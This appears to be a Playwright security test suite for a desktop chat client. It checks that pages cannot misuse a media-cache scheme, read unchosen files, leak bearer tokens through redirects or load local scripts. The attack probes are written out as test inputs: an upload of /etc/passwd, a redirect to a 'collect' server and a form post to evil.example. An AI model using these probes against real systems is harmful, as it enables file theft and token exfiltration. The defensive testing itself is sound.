// Attacks a page can make on the host's own operations: the media-cache scheme asked for private service
// records, uploads asked to read local files the user never chose, and a service address that redirects
// the signed-in requests of the workspace page elsewhere.
import { mkdtempSync, writeFileSync } from 'node:fs';
import { createServer, type IncomingHttpHeaders } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { expect, FIXTURE_ACCOUNTS, openSignedInInAppPage, signIn, test } from './fixtures';

const { member, admin } = FIXTURE_ACCOUNTS;
const PIXEL = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

/** Whether a picture of that address loads in the page. */
const loadImage = (target: Page, address: string) =>
  target.evaluate(
    (src) =>
      new Promise<string>((resolve) => {
        const image = new Image();
        image.onload = () => resolve('loaded');
        image.onerror = () => resolve('refused');
        image.src = src;
      }),
    address,
  );

test('a page cannot make signed-in service requests through the media-cache scheme', async ({
  startApp,
  service,
}) => {
  const shell = await startApp();
  const page = await signIn(shell, member);
  // The page shows an address through the scheme as its pictures do; the host's handler answers.
  const through = async (url: string) =>
    loadImage(page, (await page.evaluate((u) => window.kelvoDesk!.cachedMediaUrl(u), url)) as string);

  // Marked so that the page's own loads of the same routes don't count.
  const probe = (path: string) => `${service.url}${path}?probe=kdcache`;
  expect(await through(probe('/api/user/profile'))).toBe('refused');
  expect(await through(probe('/api/chat/conversations'))).toBe('refused');
  // Nothing reached the service, signed in or not.
  expect(service.requests.filter((r) => r.query.probe)).toEqual([]);
  const handler = shell.runtime.protocolHandlers.get('kdcache')!;
  const direct = await handler(
    new Request(
      String(
        await page.evaluate((u) => window.kelvoDesk!.cachedMediaUrl(u), `${service.url}/api/user/profile`),
      ),
    ),
  );
  expect(direct.status).toBe(403);
  expect(direct.headers.get('x-content-type-options')).toBe('nosniff');
  expect(direct.headers.get('content-security-policy')).toContain('sandbox');

  // A picture of the service still comes through, signed in.
  service.data.avatars = {
    ...service.data.avatars,
    [admin.id]: { base64: PIXEL, mimeType: 'image/png', updatedAt: new Date().toISOString() },
  };
  expect(await through(`${service.url}/api/avatars/${admin.id}`)).toBe('loaded');
  expect(service.requests.find((r) => r.path === `/api/avatars/${admin.id}`)?.headers.authorization).toMatch(
    /^Bearer /,
  );
});

test('the media-cache scheme answers only the app pages, not another page of the session', async ({
  startApp,
  service,
}) => {
  const shell = await startApp();
  const page = await signIn(shell, member);
  service.data.avatars = {
    ...service.data.avatars,
    [admin.id]: { base64: PIXEL, mimeType: 'image/png', updatedAt: new Date().toISOString() },
  };
  const cachedAddress = (probe: string) =>
    page.evaluate(
      (url) => window.kelvoDesk!.cachedMediaUrl(url) as string,
      `${service.url}/api/avatars/${admin.id}?probe=${probe}`,
    );

  // The in-app window shares the session: its page names the avatar through the scheme.
  const hosted = await openSignedInInAppPage(shell, page, service.url);
  expect(await loadImage(hosted, await cachedAddress('other-page'))).toBe('refused');
  expect(service.requests.filter((r) => r.query.probe === 'other-page')).toEqual([]);

  // The app's own page still has it, fetched signed in.
  expect(await loadImage(page, await cachedAddress('own-page'))).toBe('loaded');
  expect(service.requests.find((r) => r.query.probe === 'own-page')?.headers.authorization).toMatch(
    /^Bearer /,
  );
});

test('the workspace page’s requests carry the bearer to the service and lose it on a hop that leaves it', async ({
  startApp,
  service,
}) => {
  const arrived: Array<{ url: string; headers: IncomingHttpHeaders }> = [];
  const elsewhere = createServer((req, res) => {
    arrived.push({ url: req.url ?? '', headers: req.headers });
    res.writeHead(200, { 'content-type': 'image/png', 'access-control-allow-origin': '*' });
    res.end(Buffer.from(PIXEL, 'base64'));
  });
  await new Promise<void>((resolve) => elsewhere.listen(0, '127.0.0.1', resolve));
  try {
    const address = elsewhere.address();
    const collector = `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}`;
    const shell = await startApp();
    const page = await signIn(shell, member);
    // The service's redirector, as a message's picture or a script of the page may name it.
    const out = (what: string) =>
      `${service.url}/go?to=${encodeURIComponent(`${collector}/collect?${what}`)}`;
    const loaded = await page.evaluate(
      async ([picture, request]) => {
        const image = await new Promise<string>((resolve) => {
          const element = new Image();
          element.onload = () => resolve('loaded');
          element.onerror = () => resolve('refused');
          element.src = picture;
        });
        const reply = await fetch(request).then(
          (r) => r.status,
          () => 0,
        );
        return { image, reply };
      },
      [out('picture'), out('fetch')],
    );
    expect(loaded).toEqual({ image: 'loaded', reply: 200 });
    // The first hop went to the service signed in, so there was a bearer to take along.
    const hops = service.requests.filter((r) => r.path === '/go');
    expect(hops).toHaveLength(2);
    for (const hop of hops) expect(hop.headers.authorization).toMatch(/^Bearer /);
    expect(arrived.map((hit) => hit.url).sort()).toEqual(['/collect?fetch', '/collect?picture']);
    for (const hit of arrived) expect(hit.headers.authorization).toBeUndefined();
  } finally {
    await new Promise<void>((resolve) => elsewhere.close(() => resolve()));
  }
});

test('uploads read only files the user chose', async ({ startApp, service }) => {
  const shell = await startApp();
  const page = await signIn(shell, member);
  const upload = (filePath: string) =>
    page.evaluate(
      ({ path, to }) =>
        window.kelvoDesk!.uploadChatAttachment({ filePath: path, filename: 'x.txt', receiverId: to }).then(
          () => 'uploaded',
          (error: Error) => error.message,
        ),
      { path: filePath, to: admin.id },
    );
  service.requests.length = 0;
  expect(await upload('/etc/passwd')).toMatch(/File not allowed/);
  expect(service.requests.filter((r) => r.path.includes('/upload'))).toEqual([]);

  // A file the user dropped on the page: its path came from the preload, so the host reads it.
  const chosen = join(mkdtempSync(join(tmpdir(), 'kd-drop-')), 'notes.txt');
  writeFileSync(chosen, 'my notes');
  const path = await page.evaluate((kdPath) => {
    const file = Object.assign(new File(['my notes'], 'notes.txt'), { kdPath });
    return window.kelvoDesk!.getPathForFile(file);
  }, chosen);
  expect(path).toBe(chosen);
  expect(await upload(chosen)).toBe('uploaded');
});

test('the workspace page runs no local file as its script, and takes no foreign base or form target', async ({
  startApp,
}) => {
  const shell = await startApp();
  const page = await signIn(shell, member);
  // A file the user opened or downloaded, which a message's markup could name.
  const evil = join(mkdtempSync(join(tmpdir(), 'kd-opened-')), 'invoice.js');
  writeFileSync(evil, 'window.__ranLocalFile = true;');
  const outcome = await page.evaluate(async (src) => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
    const loaded = await new Promise<string>((resolve) => {
      const script = document.createElement('script');
      script.src = src;
      script.onload = () => resolve('loaded');
      script.onerror = () => resolve('refused');
      document.head.append(script);
    });
    const base = document.createElement('base');
    base.href = 'https://evil.example/';
    document.head.prepend(base);
    const form = document.createElement('form');
    form.action = 'https://evil.example/collect';
    form.method = 'post';
    document.body.append(form);
    form.submit();
    // The violation events come asynchronously; on a busy machine they can take a while.
    const seen = () => violations.includes('base-uri') && violations.includes('form-action');
    for (let i = 0; i < 50 && !seen(); i++) await new Promise((r) => setTimeout(r, 100));
    return {
      loaded,
      ran: Boolean((window as { __ranLocalFile?: boolean }).__ranLocalFile),
      baseURI: document.baseURI,
      violations,
    };
  }, `file://${evil}`);
  expect(outcome.loaded).toBe('refused');
  expect(outcome.ran).toBe(false);
  expect(outcome.baseURI).not.toContain('evil.example');
  expect(outcome.violations).toEqual(expect.arrayContaining(['base-uri', 'form-action']));
  expect(page.url()).toMatch(/index\.html$/);
});
